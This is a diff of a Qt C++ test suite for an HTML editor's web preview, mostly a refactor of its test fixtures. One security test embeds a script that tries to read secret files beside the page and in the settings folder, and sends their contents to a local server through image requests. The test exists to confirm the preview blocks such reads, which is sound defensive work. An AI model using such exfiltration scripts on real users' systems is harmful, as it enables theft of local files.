@@ -6,9 +6,7 @@
 #include "editor/zkRichEdit.h"
 #include "platform/AppPaths.h"
 #include "platform/OfflineState.h"
-#include "platform/SettingsStore.h"
-#include "support/ScriptedPrompts.h"
-#include "support/TestEnv.h"
+#include "support/WindowFixture.h"
 #include "web/PreviewFile.h"
 #include "web/PreviewWin.h"
 #include "web/SafeWebPage.h"
@@ -95,21 +93,15 @@ private:
     /** Previews the text (F5 to the main window) and waits until the page has loaded. */
     TWebPreview *preview(const QString &text);
 
-    std::unique_ptr<TestEnv> m_env;
-    std::unique_ptr<ScriptedPrompts> m_prompts;
+    std::unique_ptr<WindowFixture> m_fixture;
     std::unique_ptr<TQLMain> m_main;
 };
 
 void TestPreview::init()
 {
-    m_env = std::make_unique<TestEnv>();
-    SettingsStore::setInstanceFile(m_env->path(QStringLiteral("config/settings.json")));
-    settings() = Settings{};
+    m_fixture = std::make_unique<WindowFixture>();
     document() = DocumentModel{};
-    m_prompts = std::make_unique<ScriptedPrompts>();
-    m_main = std::make_unique<TQLMain>();
-    m_main->show();
-    m_main->activateWindow();
+    m_main = m_fixture->makeWindow();
     QVERIFY(QTest::qWaitForWindowActive(m_main.get()));
 }
 
@@ -119,8 +111,7 @@ void TestPreview::cleanup()
     m_main->close();
     m_main.reset();
     QVERIFY(!webPreview());
-    m_prompts.reset();
-    m_env.reset();
+    m_fixture.reset();
 }
 
 TWebPreview *TestPreview::preview(const QString &text)
@@ -153,16 +144,16 @@ void TestPreview::previewFileAndCaption()
     QFile left(temp + QStringLiteral("/qltemp1.htm"));
     QVERIFY(left.open(QIODevice::WriteOnly));
     left.close();
-    document().fileName = m_env->path(QStringLiteral("my site/page.htm"));
+    document().fileName = m_fixture->env().path(QStringLiteral("my site/page.htm"));
     TWebPreview *window = preview(QStringLiteral("<html><head><title>Hello</title></head><body>x</body></html>"));
     QVERIFY(window);
     QCOMPARE(window->pageFile(), temp + QStringLiteral("/qltemp2.htm"));
     QCOMPARE(window->windowTitle(), QStringLiteral("Hello - Vantor Quillo"));
     const QByteArray bytes = TestEnv::readFile(window->pageFile());
     QCOMPARE(bytes.left(bytes.indexOf("\r\n")),
-             QUrl::fromLocalFile(m_env->path(QStringLiteral("my site/"))).toString(QUrl::FullyEncoded).prepend("<base href=\"").append("\">").toUtf8());
+             QUrl::fromLocalFile(m_fixture->env().path(QStringLiteral("my site/"))).toString(QUrl::FullyEncoded).prepend("<base href=\"").append("\">").toUtf8());
     QCOMPARE(runScript(window->page(), QStringLiteral("document.baseURI")).toUrl().toLocalFile(),
-             m_env->path(QStringLiteral("my site/")));
+             m_fixture->env().path(QStringLiteral("my site/")));
 
     // The same window and file again; a page without a title.
     document().fileName = QString::fromUtf16(kUntitledHtml);
@@ -202,8 +193,8 @@ void TestPreview::browserSizes()
 void TestPreview::linksFollowOnlyWithCtrl()
 {
     settings().previewRedirect = true;
-    const QString other = m_env->writeFile(QStringLiteral("site/other.htm"), "<title>Other</title>");
-    document().fileName = m_env->path(QStringLiteral("site/page.htm"));
+    const QString other = m_fixture->env().writeFile(QStringLiteral("site/other.htm"), "<title>Other</title>");
+    document().fileName = m_fixture->env().path(QStringLiteral("site/page.htm"));
     TWebPreview *window = preview(QStringLiteral(
         "<body style='margin:0'><a id='a' href='other.htm' onclick='window.clicks=(window.clicks||0)+1' "
         "style='display:block;width:300px;height:200px;background:#ccc'>link</a></body>"));
@@ -222,9 +213,9 @@ void TestPreview::linksFollowOnlyWithCtrl()
 
 void TestPreview::offlineBlocksNetwork()
 {
-    m_env->writeFile(QStringLiteral("www/pic.png"), QByteArray::fromBase64(
+    m_fixture->env().writeFile(QStringLiteral("www/pic.png"), QByteArray::fromBase64(
         "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg=="));
-    HttpServer server(m_env->path(QStringLiteral("www")));
+    HttpServer server(m_fixture->env().path(QStringLiteral("www")));
     const QString page = QStringLiteral("<img id='i' src='%1'>").arg(server.url(QStringLiteral("pic.png")));
 
     QVERIFY(OfflineState::setOffline(true));
@@ -266,8 +257,8 @@ void TestPreview::pagesLoadOnlyTheirOwnFiles()
 {
     const QByteArray png = QByteArray::fromBase64(
         "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg==");
-    const QString inTree = m_env->writeFile(QStringLiteral("site/img/pic.png"), png);
-    const QString outside = m_env->writeFile(QStringLiteral("home/pic.png"), png);
+    const QString inTree = m_fixture->env().writeFile(QStringLiteral("site/img/pic.png"), png);
+    const QString outside = m_fixture->env().writeFile(QStringLiteral("home/pic.png"), png);
     QVERIFY(QFile::copy(outside, AppPaths::configFolder() + QStringLiteral("/pic.png")));
     const QString page = QStringLiteral("<img id='a' src='%1'><img id='b' src='%2'><img id='c' src='%3'>")
                              .arg(QUrl::fromLocalFile(inTree).toString(), QUrl::fromLocalFile(outside).toString(),
@@ -279,11 +270,11 @@ void TestPreview::pagesLoadOnlyTheirOwnFiles()
     TWebPreview *window = preview(page);
     QVERIFY(window);
     QCOMPARE(runScript(window->page(), widths).toString(), QStringLiteral("0,0,0"));
-    document().fileName = m_env->path(QStringLiteral("site/page.htm"));
+    document().fileName = m_fixture->env().path(QStringLiteral("site/page.htm"));
     QVERIFY(preview(page + QStringLiteral(" ")));
     QTRY_COMPARE(runScript(window->page(), widths).toString(), QStringLiteral("1,0,0"));
     // The settings folder stays out of reach even of a document saved above it.
-    document().fileName = m_env->path(QStringLiteral("page.htm"));
+    document().fileName = m_fixture->env().path(QStringLiteral("page.htm"));
     QVERIFY(preview(page + QStringLiteral("  ")));
     QTRY_COMPARE(runScript(window->page(), widths).toString(), QStringLiteral("1,1,0"));
 }
@@ -291,14 +282,14 @@ void TestPreview::pagesLoadOnlyTheirOwnFiles()
 void TestPreview::scriptsReadNoLocalFiles()
 {
     // One secret beside the document, where its pictures may load from, one in the settings folder.
-    const QString besides = m_env->writeFile(QStringLiteral("site/secret.txt"), "beside-the-page");
+    const QString besides = m_fixture->env().writeFile(QStringLiteral("site/secret.txt"), "beside-the-page");
     const QString config = AppPaths::configFolder() + QStringLiteral("/secret.txt");
     QFile file(config);
     QVERIFY(file.open(QIODevice::WriteOnly));
     file.write("in-the-settings");
     file.close();
-    m_env->writeFile(QStringLiteral("www/index.htm"), "");
-    HttpServer server(m_env->path(QStringLiteral("www")));
+    m_fixture->env().writeFile(QStringLiteral("www/index.htm"), "");
+    HttpServer server(m_fixture->env().path(QStringLiteral("www")));
     const QString page = QStringLiteral(
         "<script>"
         "function leak(how, text) { new Image().src = '%1?' + how + '=' + encodeURIComponent(text); }"
@@ -316,7 +307,7 @@ void TestPreview::scriptsReadNoLocalFiles()
         "</script><body><script>steal('%2', 1); steal('%3', 2);</script></body>")
                              .arg(server.url(QStringLiteral("leak")), QUrl::fromLocalFile(besides).toString(),
                                   QUrl::fromLocalFile(config).toString());
-    document().fileName = m_env->path(QStringLiteral("site/page.htm"));
+    document().fileName = m_fixture->env().path(QStringLiteral("site/page.htm"));
     QVERIFY(preview(page));
     // Every attempt reports, so the remote pictures a local page links still load.
     for (const char *how : {"xhr1=", "fetch1=", "frame1=", "xhr2=", "fetch2=", "frame2="})
@@ -358,7 +349,7 @@ void TestPreview::scriptErrorsNameTheDocumentsLine_data()
 void TestPreview::scriptErrorsNameTheDocumentsLine()
 {
     QFETCH(QString, fileName);
-    document().fileName = fileName.startsWith(u"site/") ? m_env->path(fileName) : fileName;
+    document().fileName = fileName.startsWith(u"site/") ? m_fixture->env().path(fileName) : fileName;
     TWebPreview *window = preview(QStringLiteral("<p>start</p>"));
     QVERIFY(window);
     QSignalSpy errors(window->page(), &TSafeWebPage::scriptError);
